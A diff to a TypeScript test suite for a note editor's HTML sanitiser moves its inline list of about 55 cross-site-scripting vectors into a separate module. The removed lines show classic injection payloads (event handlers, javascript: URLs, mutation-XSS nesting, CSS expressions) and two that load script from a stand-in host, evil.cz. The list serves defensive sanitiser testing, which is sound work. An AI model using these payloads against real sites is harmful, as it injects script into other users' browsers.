@@ -3,6 +3,7 @@ import { isGeneratedFresh } from '../scripts/buildNoteEditor';
 import { sanitizeUnsafeHtml } from '../src/note/noteHtml';
 import { launchBrowser } from './browser';
 import { openHarness, type DocumentHarness, type EditorWindow } from './noteEditorPage';
+import { XSS_CORPUS as CORPUS } from './xssCorpus';
 
 let browser: Browser;
 let doc: DocumentHarness;
@@ -374,66 +375,6 @@ describe('preview mode', () => {
   });
 });
 
-/**
- * Classic script-injection vectors. Each runs `alert`, logs "XSS" or sets
- * `window.__xss` if it ever executes; each carries safe text that must stay.
- */
-const CORPUS: string[] = [
-  '<script>alert("XSS")</script>',
-  '<SCRIPT SRC=https://evil.cz/x.js></SCRIPT>',
-  '<scr<script></script>ipt>console.log("XSS")</script>',
-  '<img src=x onerror=alert("XSS")>',
-  '<IMG SRC=x OnErRoR="console.log(\'XSS\')">',
-  "<img src='x' onerror='window.__xss=1'>",
-  '<img src=x onerror=&#97;&#108;&#101;&#114;&#116;(1)>',
-  '<img alt=">" onerror=alert(1) src=x>',
-  '<img src="x"onerror="alert(1)">',
-  '<img/onerror=alert(1)/src=x>',
-  '<!--<img src="--><img src=x onerror=alert(1)//">',
-  '<textarea><img title="</textarea><img src=x onerror=alert(1)>"></textarea>',
-  '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
-  '<svg onload=alert(1)><circle r=5></circle></svg>',
-  '<svg><script>alert(1)</script></svg>',
-  '<svg><a xlink:href="javascript:alert(1)"><text y="20">x</text></a></svg>',
-  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
-  '<math href="javascript:alert(1)">m</math>',
-  '<body onload=alert(1)>',
-  '<details open ontoggle=alert(1)><summary>s</summary></details>',
-  '<input autofocus onfocus=alert(1)>',
-  '<div onmouseover="alert(1)" style="width:100%;height:50px">hover</div>',
-  '<a href="javascript:alert(1)">js</a>',
-  '<a href="JaVaScRiPt:alert(1)">js2</a>',
-  '<a href=" javascript:alert(1)">js3</a>',
-  '<a href="java&#9;script:alert(1)">tab</a>',
-  '<a href="jav&#x09;ascript:alert(1)">hex</a>',
-  '<a href="jav\nascript:alert(1)">newline</a>',
-  '<a href="&#106;avascript:alert(1)">ent</a>',
-  '<a href="javascript&colon;alert(1)">colon</a>',
-  '<a href="vbscript:msgbox(1)">vb</a>',
-  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data</a>',
-  '<iframe src="javascript:alert(1)"></iframe>',
-  '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>',
-  '<iframe src="data:text/html,<script>alert(1)</script>">',
-  '<object data="javascript:alert(1)"></object>',
-  '<embed src="javascript:alert(1)">',
-  '<base href="javascript:alert(1)//"><a href="#base">base</a>',
-  '<form action="javascript:alert(1)"><button>go</button></form>',
-  '<button formaction="javascript:alert(1)">fa</button>',
-  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
-  '<link rel="stylesheet" href="javascript:alert(1)">',
-  '<style>@import "javascript:alert(1)"; body{background:url("javascript:alert(1)")}</style>',
-  '<div style="background:url(javascript:alert(1));width:expression(alert(1))">css</div>',
-  '<p style="x:expression(alert(1))">expr</p>',
-  '<video><source onerror="alert(1)"></video>',
-  '<audio src=x onerror=alert(1)></audio>',
-  '<marquee onstart=alert(1)>m</marquee>',
-  '<object type="text/x-scriptlet" data="https://evil.cz/x"></object>',
-  '<isindex type=image src=1 onerror=alert(1)>',
-  '<table background="javascript:alert(1)"><tr><td>t</td></tr></table>',
-  '<a href="#" onclick="alert(1)">click</a>',
-  '<p><span class="note-check-box" onclick="alert(1)">box</span></p>',
-  '<template><img src=x onerror=alert(1)></template>',
-];
 
 describe('hostile content', () => {
   it('runs no script from any vector, sanitised and loaded as the pages load it, and keeps the safe text', async () => {
